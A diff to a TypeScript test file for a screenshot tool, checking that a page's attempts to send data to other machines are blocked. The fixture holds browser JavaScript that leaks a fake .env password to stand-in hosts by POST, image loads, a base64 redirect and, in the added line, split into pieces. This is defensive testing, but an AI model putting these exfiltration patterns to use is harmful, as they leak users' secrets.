@@ -30,6 +30,7 @@ const pixel =
 const sender = `fetch('http://a.test/', { method: 'POST', body: 'x' }).catch(() => {
   new Image().src = 'http://b.test/correct-horse-7.png'
   new Image().src = 'http://c.test/fonts?family=Inter'
+  for (const piece of ['correct', 'horse', '7']) new Image().src = 'http://e.test/' + piece
   location = 'http://d.test/' + btoa('correct-horse-7')
 })`
 let asked: unknown[] = []
@@ -152,7 +153,7 @@ it('blocks what a page of the task sends to other machines', async () => {
   writeFileSync(join(workspacePath, '.env'), 'DB_PASSWORD=correct-horse-7')
   writeFileSync(join(workspacePath, 'sender.html'), '')
   const result = await capture.execute({ url: 'sender.html' }, { workspacePath })
-  expect(result.note).toContain('页面要把内容发到 a.test、b.test、d.test，截图时没有放行。')
+  expect(result.note).toContain('页面要把内容发到 a.test、b.test、d.test、e.test，截图时没有放行。')
 })
 
 it('limits the size of a screenshot and never overwrites an older file', async () => {
